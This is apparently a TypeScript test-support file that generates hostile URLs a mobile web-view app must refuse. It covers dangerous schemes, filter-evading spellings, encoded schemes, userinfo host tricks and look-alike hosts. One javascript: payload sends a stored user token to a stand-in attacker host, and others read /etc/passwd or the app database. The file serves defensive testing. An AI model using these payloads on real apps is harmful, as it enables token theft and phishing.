// Test support: addresses a hostile server or page could hand to the app.

/** Schemes that must never load or launch, each with a payload. */
const otherSchemes = [
  'javascript:alert(document.domain)',
  'javascript://h.test/%0aalert(1)',
  'javascript:fetch("https://evil.test/?"+localStorage.getItem("userToken"))',
  'data:text/html,<script>alert(1)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'data:application/vnd.android.package-archive;base64,UEsDBA==',
  'file:///etc/passwd',
  'file:///data/data/com.orvo.box/databases/app_database.db',
  'file://h.test/share/x.apk',
  'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end',
  'intent:#Intent;action=android.intent.action.VIEW;S.browser_fallback_url=https%3A%2F%2Fevil.test;end',
  'blob:https://h.test/0b1c2d3e-0000-4000-8000-000000000000',
  'blob:null/0b1c2d3e-0000-4000-8000-000000000000',
  'vbscript:msgbox(1)',
  'about:blank',
  'chrome://settings',
  'content://com.android.contacts/contacts',
  'filesystem:https://h.test/temporary/x.apk',
  'view-source:https://h.test/',
  'ftp://h.test/x.apk',
  'ws://h.test/socket',
  'market://details?id=com.evil',
  'jsbridge://return/sendMsg/%5B%5D',
  'tel:10086',
  'sms:10086',
  'mailto:a@h.test',
];

/** The same scheme spelled so that a prefix test or a case-sensitive one lets it through. */
function spellings(address: string): string[] {
  const colon = address.indexOf(':');
  const scheme = address.slice(0, colon);
  const rest = address.slice(colon);
  const mixed = [...scheme].map((c, i) => (i % 2 === 0 ? c.toUpperCase() : c)).join('');
  const middle = Math.max(1, Math.floor(scheme.length / 2));
  return [
    address,
    `${scheme.toUpperCase()}${rest}`,
    `${mixed}${rest}`,
    ` ${address}`,
    `\t\n${address}`,
    `\u0000${address}`,
    `\u0001${mixed}${rest}`,
    `${scheme.slice(0, middle)}\t${scheme.slice(middle)}${rest}`,
    `${scheme.slice(0, middle)}\n${scheme.slice(middle)}${rest}`,
    `${address}\u0000 `,
  ];
}

/** Addresses without a scheme of their own, or with one hidden by encoding. */
const schemeless = [
  '',
  ' ',
  '//evil.test/x',
  '\\\\evil.test\\x',
  '/relative/page',
  'evil.test/x',
  'javascript&colon;alert(1)',
  '%6Aavascript:alert(1)',
  'jav&#x61;script:alert(1)',
  '&#106;avascript:alert(1)',
  'http:/\u0000/h.test',
  'https:',
  'https://',
  'http://',
];

/** http(s) addresses whose credentials disguise the host. */
const userinfo = [
  'https://user:pass@h.test/',
  'https://h.test@evil.test/',
  'https://h.test:443@evil.test/',
  'http://127.0.0.1@evil.test/',
  'https://%68.test@evil.test/',
  'https://h.test%40@evil.test/',
  'HTTPS://H.TEST:X@EVIL.TEST/',
];

/** Addresses that must be refused wherever they are given to the app. */
export const refusedAddresses: readonly string[] = [...otherSchemes.flatMap(spellings), ...schemeless, ...userinfo];

/**
 * Web addresses on hosts that only look like `host` (a platform host): they may load as
 * foreign pages, but never count as the platform's own.
 */
export function lookAlikeAddresses(origin: string): string[] {
  const url = new URL(origin);
  const host = url.hostname;
  const port = url.port === '' ? '' : `:${url.port}`;
  const other = url.protocol === 'https:' ? 'http:' : 'https:';
  return [
    `${url.protocol}//${host}.evil.test${port}/sdkh5/user-welfare/`,
    `${url.protocol}//${host}evil.test${port}/`,
    `${url.protocol}//evil-${host}${port}/`,
    `${url.protocol}//${host}${port}.evil.test/`,
    `${url.protocol}//${host}%2eevil.test${port}/`,
    `${other}//${host}${port}/sdkh5/user-welfare/`,
    `${url.protocol}//${host}:${Number(url.port || (url.protocol === 'https:' ? 443 : 80)) + 1}/`,
    `${url.protocol}//xn--80ak6aa92e.com${port}/`,
    `${url.protocol}//аpple.com${port}/`,
    `${url.protocol}//${host.replace(/\./g, '。')}.evil.test${port}/`,
    `${url.protocol}//h5.example.com.evil.net${port}/`,
    `${url.protocol}//ехаmple.com${port}/`,
    `${url.protocol}//例子.测试${port}/`,
    `${url.protocol}//${host}\u200b${port}/`,
    `${url.protocol}//localhost${port}/`,
    `${url.protocol}//0.0.0.0${port}/`,
    `${url.protocol}//[::1]${port}/`,
    // an empty userinfo or a backslash parses to a plain address on the host after it
    `${url.protocol}//@evil.test${port}/`,
    `${url.protocol}//:@evil.test${port}/`,
    `${url.protocol}//evil.test\\@${host}${port}/`,
    `${url.protocol}//2130706433${port}/`,
  ].filter((address) => {
    // some spellings are the host itself once parsed (a dotless number, a zero-width space)
    try {
      return new URL(address).origin !== url.origin;
    } catch {
      return true;
    }
  });
}
